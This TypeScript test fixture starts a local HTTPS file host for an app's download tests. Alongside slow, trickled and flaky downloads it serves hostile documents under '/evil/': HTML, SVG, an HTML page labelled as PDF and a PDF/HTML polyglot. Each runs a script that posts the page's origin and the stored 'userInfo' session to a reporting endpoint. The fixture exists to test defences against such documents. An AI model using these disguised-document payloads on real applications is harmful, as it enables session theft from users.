import { readFileSync } from 'node:fs'
import { createServer } from 'node:https'
import type { AddressInfo } from 'node:net'
import type { Server } from 'node:http'
import { afterAll, beforeAll } from 'vitest'
import { serve } from '@hono/node-server'
import { Hono } from 'hono'
import { sandboxDownloads, sandboxPages } from '../../sandbox/pages'
import { codePng, documentOf, pdfDocument } from '../../sandbox/files'

/** A throwaway self-signed certificate for 127.0.0.1, made for these tests only. */
const tls = {
  key: readFileSync(new URL('./fixtures/files-host.key', import.meta.url)),
  cert: readFileSync(new URL('./fixtures/files-host.crt', import.meta.url)),
}

/** A 1×1 PNG, as a payment-code picture. */
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
)

/** What a hostile document's script tells its own host when it runs: where it runs and what storage it sees. */
export interface Report {
  doc: string
  origin: string
  session: string | null
}

/** A hostile document's script: it reports, to its host, the origin it runs in and the stored session it can read. */
const reporter = (doc: string, host: string) =>
  `fetch(${JSON.stringify(`${host}/evil/report`)}, { method: 'POST', body: JSON.stringify({ doc: ${JSON.stringify(doc)}, origin: location.origin, session: localStorage.getItem('userInfo') }) })`

/**
 * The operator's file host as the world has it: another origin than the app's and the API's, over https,
 * answering downloads with CORS as file hosts do. It serves the sandbox's documents and packages, a
 * payment-code picture, and documents that are pages in disguise.
 */
export async function startFilesHost(): Promise<{
  url: string
  requests: string[]
  reports: Report[]
  close: () => Promise<void>
}> {
  const requests: string[] = []
  const reports: Report[] = []
  let url = ''
  const app = new Hono()
  app.use('*', async (c, next) => {
    const path = new URL(c.req.url).pathname
    requests.push(path)
    await next()
    // A host that refuses other sites' downloads says nothing about CORS.
    if (!path.startsWith('/nocors/')) c.header('access-control-allow-origin', '*')
  })
  app.route('/sandbox', sandboxPages())
  app.route('/nocors/sandbox', sandboxPages())
  const pdfOf = (name: string) => {
    const doc = documentOf(name)
    return new Uint8Array(pdfDocument(doc.title, doc.lines))
  }
  // A slow host: the reply starts after `ms`.
  app.get('/slow/:ms/:name', async (c) => {
    await new Promise((r) => setTimeout(r, Number(c.req.param('ms'))))
    const name = c.req.param('name')
    if (name.endsWith('.png'))
      return c.body(new Uint8Array(codePng('#1da58a', name)), 200, { 'content-type': 'image/png' })
    return c.body(pdfOf(name), 200, { 'content-type': 'application/pdf' })
  })
  // A slow link: the document comes in `parts` pieces, `gap` ms apart (no byte in between).
  app.get('/trickle/:gap/:parts/:name', (c) => {
    const bytes = pdfOf(c.req.param('name'))
    const gap = Number(c.req.param('gap'))
    const parts = Number(c.req.param('parts'))
    const size = Math.ceil(bytes.length / parts)
    let at = 0
    const body = new ReadableStream<Uint8Array>({
      async pull(ctrl) {
        await new Promise((r) => setTimeout(r, gap))
        if (at >= bytes.length) return ctrl.close()
        ctrl.enqueue(bytes.slice(at, at + size))
        at += size
      },
    })
    return c.body(body, 200, { 'content-type': 'application/pdf', 'content-length': String(bytes.length) })
  })
  // A package host that fails its first download and serves the next.
  let flaky = 0
  app.get('/down/flaky.apk', (c) =>
    flaky++ === 0
      ? c.body('busy', 503)
      : c.body('sandbox package\n', 200, { 'content-type': 'application/vnd.android.package-archive' }),
  )
  app.route('/down', sandboxDownloads())
  app.get('/code.png', (c) => c.body(PNG, 200, { 'content-type': 'image/png' }))
  app.get('/evil/page.html', (c) =>
    c.html(`<!doctype html><title>x</title><script>${reporter('page.html', url)}</script>`),
  )
  app.get('/evil/drawing.svg', (c) =>
    c.body(
      `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${reporter('drawing.svg', url)}</script></svg>`,
      200,
      { 'content-type': 'image/svg+xml' },
    ),
  )
  app.get('/evil/page-sent-as.pdf', (c) =>
    c.body(`<!doctype html><script>${reporter('page-sent-as.pdf', url)}</script>`, 200, {
      'content-type': 'application/pdf',
    }),
  )
  app.get('/evil/polyglot.pdf', (c) =>
    c.body(`%PDF-1.4\n<html><script>${reporter('polyglot.pdf', url)}</script></html>`, 200, {
      'content-type': 'text/html',
    }),
  )
  // Another site framing the app.
  app.get('/evil/frame.html', (c) =>
    c.html(`<!doctype html><iframe src="${encodeURI(c.req.query('src') ?? '')}" width="375" height="600"></iframe>`),
  )
  app.post('/evil/report', async (c) => {
    reports.push(JSON.parse(await c.req.text()) as Report)
    return c.body(null, 204)
  })
  const server = serve({ fetch: app.fetch, port: 0, hostname: '127.0.0.1', createServer, serverOptions: tls }) as Server
  await new Promise<void>((ok) => (server.listening ? ok() : server.once('listening', () => ok())))
  url = `https://127.0.0.1:${(server.address() as AddressInfo).port}`
  return { url, requests, reports, close: () => new Promise<void>((ok) => server.close(() => ok())) }
}

/** The file host for the tests of one file: started before them, closed after; `host()` reads it. */
export function useFilesHost(): () => Awaited<ReturnType<typeof startFilesHost>> {
  let files: Awaited<ReturnType<typeof startFilesHost>> | undefined
  beforeAll(async () => {
    files = await startFilesHost()
  })
  afterAll(() => files?.close())
  return () => {
    if (!files) throw new Error('the file host is not started')
    return files
  }
}
